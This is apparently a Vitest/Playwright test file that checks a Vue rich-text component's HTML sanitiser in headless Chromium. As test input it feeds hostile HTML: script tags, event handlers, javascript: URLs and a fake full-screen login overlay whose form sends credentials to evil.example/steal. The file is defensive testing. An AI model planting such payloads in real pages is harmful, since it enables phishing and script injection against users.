// @vitest-environment node
// DOMPurify does not work under happy-dom (it lets scripts through), so this component is checked in
// Chromium: it is bundled on its own, mounted in a blank page and asked to show hostile HTML.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { build, type Rollup } from 'vite'
import vue from '@vitejs/plugin-vue'
import { chromium, type Browser, type Page } from 'playwright-core'
import { fileURLToPath } from 'node:url'
import { chromiumPath } from '../../../e2e/chromium'
import { API_BASE } from '@/config'

/**
 * An absolute path, because the entry that imports the component is virtual and has no folder to
 * resolve a relative path from.
 */
const component = fileURLToPath(new URL('./RichText.vue', import.meta.url))
/**
 * The leading \0 is Rollup's convention for a virtual module: other plugins leave such an id alone
 * instead of looking for it on disk.
 */
const ENTRY = '\0rich-text-entry'
const src = fileURLToPath(new URL('../../', import.meta.url))

/**
 * Builds the component in memory from a virtual entry. That entry replaces `webview.open` with a
 * recorder and puts `showHtml` on the window; `opened` and `show` below reach the component
 * through these two handles. The iife format lets the result run from a plain script tag, and the
 * styles are kept in CSS assets so that they can be placed in the head.
 */
async function bundle(): Promise<{ js: string; css: string }> {
  const result = (await build({
    configFile: false,
    logLevel: 'silent',
    resolve: { alias: { '@': src } },
    plugins: [
      vue(),
      {
        name: 'rich-text-entry',
        // Claims the entry's id alone; undefined leaves other imports to Vite's normal resolution.
        resolveId: (id) => (id === ENTRY ? ENTRY : undefined),
        load: (id) =>
          id === ENTRY
            ? `import { createApp, h, ref } from 'vue'
               import RichText from ${JSON.stringify(component)}
               import { webview } from '@/platform/webview'
               window.opened = []
               webview.open = async (url) => { window.opened.push(url) }
               const html = ref('')
               createApp({ render: () => h(RichText, { html: html.value }) }).mount('#app')
               window.showHtml = (value) => { html.value = value }`
            : undefined,
      },
    ],
    define: { 'process.env.NODE_ENV': '"production"' },
    build: {
      write: false,
      cssCodeSplit: false,
      minify: false,
      rollupOptions: { input: ENTRY, output: { format: 'iife' } },
    },
  })) as Rollup.RollupOutput
  const out = result.output
  const js = out
    .filter((o): o is Rollup.OutputChunk => o.type === 'chunk')
    .map((o) => o.code)
    .join('\n')
  const css = out
    .filter((o): o is Rollup.OutputAsset => o.type === 'asset' && o.fileName.endsWith('.css'))
    .map((o) => String(o.source))
    .join('\n')
  return { js, css }
}

let browser: Browser
let page: Page
/**
 * Runs on through the whole file and is never reset, so a test has to compare it with a value read
 * before its own taps.
 */
let navigations = 0

// Bundling and starting the browser are slow, hence once for the file and with 60 seconds allowed.
// The tests share one page and one mounted component, so a text stays on show until the next
// `show`.
beforeAll(async () => {
  const { js, css } = await bundle()
  browser = await chromium.launch({ executablePath: chromiumPath() })
  page = await browser.newPage()
  // Nothing the text names is fetched or navigated to: the tests read attributes and taps.
  await page.route('**/*', (route) => route.abort())
  page.on('framenavigated', () => navigations++)
  await page.setContent(
    `<!doctype html><html><head><style>${css}</style></head><body style="width:300px"><div id="app"></div></body></html>`,
  )
  // The script mounts on #app as soon as it runs, so the body has to be in place before it is
  // added.
  await page.addScriptTag({ content: js })
}, 60_000)

// When the setup failed before the launch, `browser` is still undefined; the optional call keeps a
// second error from joining the first.
afterAll(async () => {
  await browser?.close()
})

/**
 * Returns a locator, not an element: it is looked up again at each use and so reads what the box
 * holds at that moment.
 */
async function show(html: string | null) {
  await page.evaluate((value) => (window as unknown as { showHtml(v: string | null): void }).showHtml(value), html)
  return page.locator('.rich-text')
}

/**
 * `splice(0)` empties the list while returning it, so each call reports what was opened since the
 * call before.
 */
const opened = () => page.evaluate(() => (window as unknown as { opened: string[] }).opened.splice(0))

describe('RichText', () => {
  it('strips scripts, event handlers and script URLs but keeps the content', async () => {
    const box = await show(
      '<p onclick="window.hit = 1">正文<b>加粗</b></p><script>window.hit = 2</script>' +
        '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onerror="window.hit = 3" width="900">' +
        '<a href="javascript:window.hit = 4">链接</a><iframe src="about:blank"></iframe>',
    )
    const inner = await box.innerHTML()
    expect(inner).not.toMatch(/<script|<iframe|onclick|onerror|javascript:/)
    expect(await box.locator('p b').textContent()).toBe('加粗')
    expect(await box.locator('a').textContent()).toBe('链接')
    // The tap gives onclick its chance before `hit` is read. Each source writes its own number, 1
    // to 4, so a value found there points to the one that ran.
    await box.locator('p').click()
    expect(await page.evaluate(() => (window as unknown as { hit?: number }).hit)).toBeUndefined()
  })

  it('keeps a wide picture within the width of its container', async () => {
    const box = await show('<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="900" height="300">')
    // The body is 300px wide and the picture asks for 900, so the width is measured after layout
    // instead of being read from the attribute.
    const width = await box.locator('img').evaluate((img) => img.getBoundingClientRect().width)
    expect(width).toBeLessThanOrEqual(300)
  })

  // The component stays mounted from one text to the next, so the second must replace the first,
  // and null must leave the box empty.
  it('follows a change of the html and shows nothing for none', async () => {
    await show('<p>一</p>')
    expect(await (await show('<p>二</p>')).textContent()).toBe('二')
    expect(await (await show(null)).innerHTML()).toBe('')
  })

  it('lets nothing through that could pass for a screen of the app', async () => {
    const box = await show(
      '<style>.rich-text { background: #000 }</style>' +
        '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 9999; background: #fff">' +
        '<h3>登录已过期，请重新登录</h3>' +
        '<form action="https://evil.example/steal" method="get"><input name="user" placeholder="账号">' +
        '<input name="pwd" type="password"><button type="submit">登录</button></form></div>' +
        '<p class="van-overlay" style="color: red; position: absolute; inset: 0">红字</p>' +
        '<div style="position: sticky; top: 0">粘住</div>' +
        '<dialog open>对话框</dialog><select><option>一</option></select><textarea>文字</textarea>' +
        '<div contenteditable="true">可编辑</div>' +
        '<svg style="position: fixed; inset: 0" width="10" height="10"><rect width="10" height="10"></rect></svg>',
    )
    expect(
      await box.locator('form, input, button, select, option, textarea, dialog, style, [contenteditable]').count(),
    ).toBe(0)
    // Computed styles count a position whatever it comes from: an inline style, a class or the
    // browser's own sheet, as for an open dialog. The Set folds equal values, so the single entry
    // 'static' means that no element inside the box leaves the normal flow.
    const positions = await box
      .locator('*')
      .evaluateAll((els) => [...new Set(els.map((el) => getComputedStyle(el).position))])
    expect(positions).toEqual(['static'])
    expect(await box.locator('[class]').count()).toBe(0)
    // What is not positioning stays: the text and its colour.
    expect(await box.locator('h3').textContent()).toBe('登录已过期，请重新登录')
    // `tidy` removes property by property: of "color: red; position: absolute; inset: 0" the
    // colour is left, so the attribute stays. It would go only if no property remained.
    expect(await box.locator('p').getAttribute('style')).toBe('color: red;')
    // The style element aimed its #000 at the box itself; a transparent background shows that the
    // rule did not apply.
    expect(await box.evaluate((el) => getComputedStyle(el).backgroundColor)).toBe('rgba(0, 0, 0, 0)')
  })

  it('keeps only https links, and a tap opens one through the webview without leaving the page', async () => {
    // The scheme is compared after parsing, which lower-cases it, so "HTTPS:" is kept.
    // "/pages/...", "//evil.example/login" and "#top" are no whole addresses: `new URL` throws on
    // them without a base, and they count as not https.
    const links: Array<[href: string, kept: boolean]> = [
      ['https://www.example.com/a?b=1', true],
      ['HTTPS://www.example.com/B', true],
      ['http://evil.example/login', false],
      ['javascript:alert(1)', false],
      ['/pages/login/login/login', false],
      ['//evil.example/login', false],
      ['#top', false],
      ['data:text/html,<b>x</b>', false],
    ]
    const box = await show(
      links.map(([href], i) => `<a href="${href.replace(/"/g, '&quot;')}"><b>链接${i}</b></a>`).join('') +
        '<svg width="40" height="20"><a xlink:href="https://evil.example/svg"><rect width="40" height="20"></rect></a></svg>' +
        '<map name="m"><area shape="rect" coords="0,0,40,20" href="http://evil.example/area"></map>',
    )
    // `[href]` also catches elements other than links, such as the area of the map. A link that
    // lost its address gives null, which the filter drops; the kept ones must come back as
    // written, capitals included.
    const hrefs = await box.locator('[href], a').evaluateAll((els) => els.map((el) => el.getAttribute('href')))
    expect(hrefs.filter(Boolean)).toEqual(links.filter(([, kept]) => kept).map(([href]) => href))
    expect(await box.locator('a').evaluateAll((els) => els.some((el) => el.hasAttribute('xlink:href')))).toBe(false)

    // Throws away what earlier tests may have opened, so that the list read below holds the taps
    // of this test alone.
    await opened()
    const before = navigations
    // The tap lands on the <b> inside the link, so opening has to work from a child of the link as
    // well.
    for (let i = 0; i < links.length; i++) await box.locator('b', { hasText: `链接${i}` }).click()
    await box.locator('rect').click()
    expect(await opened()).toEqual(links.filter(([, kept]) => kept).map(([href]) => href))
    expect(navigations).toBe(before)
    expect(page.url()).toBe('about:blank')
  })

  it('takes a picture path of the back end from the back end, as every stored picture', async () => {
    const box = await show(
      '<img src="/Storage/shop/intro.png"><img src="https://cdn.example.com/a.png">' +
        '<img src="//cdn.example.com/b.png"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">',
    )
    const srcs = await box.locator('img').evaluateAll((imgs) => imgs.map((img) => img.getAttribute('src')))
    // Only the first path gets API_BASE in front. "//cdn.example.com/b.png" starts with a slash
    // too, but names a host and stays as it is.
    expect(srcs).toEqual([
      API_BASE + '/Storage/shop/intro.png',
      'https://cdn.example.com/a.png',
      '//cdn.example.com/b.png',
      'data:image/gif;base64,R0lGODlhAQABAAAAACw=',
    ])
  })
})
